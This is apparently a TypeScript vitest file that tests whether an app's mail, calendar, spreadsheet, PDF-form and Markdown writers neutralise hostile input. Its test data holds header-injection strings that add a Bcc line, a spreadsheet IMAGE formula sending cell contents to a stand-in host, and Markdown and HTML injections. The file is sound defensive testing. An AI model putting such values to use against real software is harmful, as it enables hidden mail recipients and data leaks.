// Every writer keeps what the model or a file handed it inert in its place: a name or a value
// never adds a header, a line, a live formula, a Markdown block or an unbounded drawing.
import { describe, expect, it } from "vitest";
import { PDFDocument } from "pdf-lib";
import { buildEml, formatAddress } from "./eml";
import { escapeText } from "$features/peripheral-tools/ics";
import { formulaCallsOut } from "$features/table-writer/formulaSafety";
import { resolveColumnFormula, tableLookup } from "$features/table-writer/formula";
import { fillForm, FIELD_TEXT_CAP } from "$features/pdf-forms/fill";
import { fillQuoteTemplate, formFromDevisPrepare } from "$features/quote-journey/quoteForm";
import { MODELE_DEVIS } from "$features/quote-journey/templates";
import { codeSpan, dumpToMarkdown } from "$features/payload-dumps/exports";

const emlText = (attachment: string) =>
  new TextDecoder().decode(
    buildEml({ to: [], cc: [], subject: "s", markdown: "", attachments: [{ name: attachment, bytes: new Uint8Array([65]) }], date: new Date(2026, 0, 1), boundaryId: "b" }),
  );
const dispositionOf = (eml: string) => eml.split("\r\n").find((l) => l.startsWith("Content-Disposition:"));

describe("writers under hostile names and values", () => {
  it.each([
    ["an attachment name with CR LF", "a\r\nBcc: x@evil.fr\r\n.txt", 'Content-Disposition: attachment; filename="a__Bcc: x@evil.fr__.txt"'],
    ["an attachment name with NUL and a line separator", "r\u0000é\u2028.pdf", `Content-Disposition: attachment; filename="r___.pdf"; filename*=UTF-8''r_%C3%A9_.pdf`],
    ["a plain attachment name", "devis 12.pdf", 'Content-Disposition: attachment; filename="devis 12.pdf"'],
  ])("mail draft: %s", (_n, name, line) => {
    const eml = emlText(name);
    expect(dispositionOf(eml)).toBe(line);
    expect(eml.split("\r\n").filter((l) => l.startsWith("Bcc:"))).toEqual([]);
  });

  it.each([
    ["a NUL in the name", "An\u0000ne <a@b.fr>", '"An ne" <a@b.fr>'],
    ["a line break in an encoded name", "Élise\r\nBcc: x@y.fr <e@x.fr>", "=?UTF-8?B?w4lsaXNlICBCY2M6IHhAeS5mcg==?= <e@x.fr>"],
    ["a plain name", "Anne <a@b.fr>", '"Anne" <a@b.fr>'],
  ])("mail address: %s", (_n, input, header) => expect(formatAddress(input)).toBe(header));

  it("mail address: a NUL inside the address itself is refused, shown without it", () => {
    expect(() => formatAddress("a\u0000b@c.fr")).toThrow("adresse « a b@c.fr » invalide");
  });

  it.each([
    ["C0 controls and DEL", "a\u0000b\u001bc\u007fd", "a b c d"],
    ["tab kept, line breaks escaped", "a\tb\r\nc\nd", "a\tb\\nc\\nd"],
    ["separators escaped", "x;y,z\\", "x\\;y\\,z\\\\"],
  ])("calendar TEXT: %s", (_n, value, text) => expect(escapeText(value)).toBe(text));

  it.each([
    ['IMAGE("https://x.example/p.png?"&A1)', "IMAGE"],
    ['_xlfn.IMAGE("https://x.example/")', "IMAGE"],
    ['RTD("srv.prog";;"AAPL")', "RTD"],
    ['WEBSERVICE("https://x.example/")', "WEBSERVICE"],
    ['CONCAT("IMAGE(";"RTD(")', null],
    ["SUM(A1:A3)*2", null],
  ])("spreadsheet formula %s calls out: %s", (formula, reason) => expect(formulaCallsOut(formula)).toBe(reason));

  it("spreadsheet column names are replaced outside string literals only", () => {
    const lookup = tableLookup({ name: "t", columns: ["prix", "qte"], rows: [] });
    expect(resolveColumnFormula('IF([prix]>0;"[prix] ""[qte]"" HT";[qte])', 3, lookup)).toBe('IF(A3>0;"[prix] ""[qte]"" HT";B3)');
    expect(() => resolveColumnFormula('"ok"&[inconnu]', 3, lookup)).toThrow("colonne inconnue [inconnu]");
  });

  describe("PDF form values", () => {
    async function notesForm(): Promise<Uint8Array> {
      const pdf = await PDFDocument.create();
      const page = pdf.addPage([600, 800]);
      const form = pdf.getForm();
      const notes = form.createTextField("notes");
      notes.enableMultiline();
      notes.addToPage(page, { x: 50, y: 600, width: 200, height: 60 });
      notes.setFontSize(10);
      form.createTextField("court").addToPage(page, { x: 50, y: 500, width: 200, height: 20 });
      return pdf.save({ useObjectStreams: false });
    }
    const tail = (bytes: Uint8Array, from: number) => new TextDecoder("latin1").decode(bytes.subarray(from));

    it("refuses a value past the default cap with the length message, and fills the others", async () => {
      const bytes = await notesForm();
      const r = await fillForm(bytes, { notes: "x".repeat(1024 * 1024), court: "ok" });
      expect(r.errors).toEqual([`notes : 1048576 caractères, ${FIELD_TEXT_CAP} au plus`]);
      expect([...r.set]).toEqual([["court", "ok"]]);
      await expect(fillForm(bytes, { notes: "x".repeat(FIELD_TEXT_CAP + 1) })).rejects.toThrow(`notes : ${FIELD_TEXT_CAP + 1} caractères, ${FIELD_TEXT_CAP} au plus`);
    });

    it("takes a value at the cap and draws only the lines the field shows", async () => {
      const bytes = await notesForm();
      const value = "mot ".repeat(FIELD_TEXT_CAP / 4);
      const r = await fillForm(bytes, { notes: value });
      expect(r.errors).toEqual([]);
      expect(r.set.get("notes")?.length).toBe(FIELD_TEXT_CAP);
      // 61 units high at 10 points, a line every 11.5: five lines reach the clip.
      expect(tail(r.bytes, bytes.length).match(/\) Tj\n/g)).toHaveLength(5);
      const short = await fillForm(bytes, { notes: "une\ndeux" });
      expect(tail(short.bytes, bytes.length).match(/\) Tj\n/g)).toHaveLength(2);
    });
  });

  describe("quote Markdown", () => {
    const lines = (designation: string, client = "Client") =>
      fillQuoteTemplate(MODELE_DEVIS, { ...formFromDevisPrepare({ client_nom: client }), numeroDevis: "D1", lignes: [{ designation, qte: 1, pu_ht: 10 }] }, false).split("\n");

    it.each([
      ["a line that adds a discount", "Vis\n| Remise | 1 | −5 000 € | −5 000 € |", "| Vis \\| Remise \\| 1 \\| −5 000 € \\| −5 000 € \\| | 1 | 10,00 € | 10,00 € |"],
      ["a placeholder of the template", "{{total_ttc}} offert", "| {{total\\_ttc}} offert | 1 | 10,00 € | 10,00 € |"],
      ["emphasis, a link and HTML", "**gratuit** [ici](https://x.example) <img src=x>", "| \\*\\*gratuit\\*\\* \\[ici\\](https://x.example) \\<img src=x\\> | 1 | 10,00 € | 10,00 € |"],
      ["a plain designation", "Pose de 3 fenêtres", "| Pose de 3 fenêtres | 1 | 10,00 € | 10,00 € |"],
    ])("%s stays in its cell", (_n, designation, row) => {
      const md = lines(designation);
      expect(md.filter((l) => l.startsWith("| ") && !l.startsWith("| Désignation") && !l.startsWith("|--"))).toEqual([row]);
      expect(md).toContain("- **Total TTC : 12,00 €**");
    });

    it.each([
      ["a heading and a list opened by the client name", "# Facture payée\n- Remise 100 %", "- \\# Facture payée - Remise 100 %"],
      ["a numbered start", "1. Acme", "- 1\\. Acme"],
      ["a plain name with an ampersand", "Martin & Fils", "- Martin & Fils"],
    ])("%s", (_n, client, line) => expect(lines("x", client)).toContain(line));
  });

  it.each([
    ["a newline and a heading", "ok\n# injecté", "`ok # injecté`"],
    ["backquotes", "a``b`", "``` a``b` ```"],
    ["a plain value", "claude-x", "`claude-x`"],
  ])("payload export meta: %s", (_n, value, span) => expect(codeSpan(value)).toBe(span));

  it("payload export meta never adds a line to the list", () => {
    const md = dumpToMarkdown({ status: "ok\n\n# messages (999)\n- conv_id: `faux`", context: { provider: "p" }, request: { call_params: {} } } as never, "d/a\n.json");
    const head = md.split("\n").slice(0, 5);
    expect(head).toEqual(["# K.Elvra.Desktop — Conversation LLM (dump backend)", "", "- source: `d/a .json`", "- status: `` ok  # messages (999) - conv_id: `faux` ``", "- provider: `p`"]);
  });
});
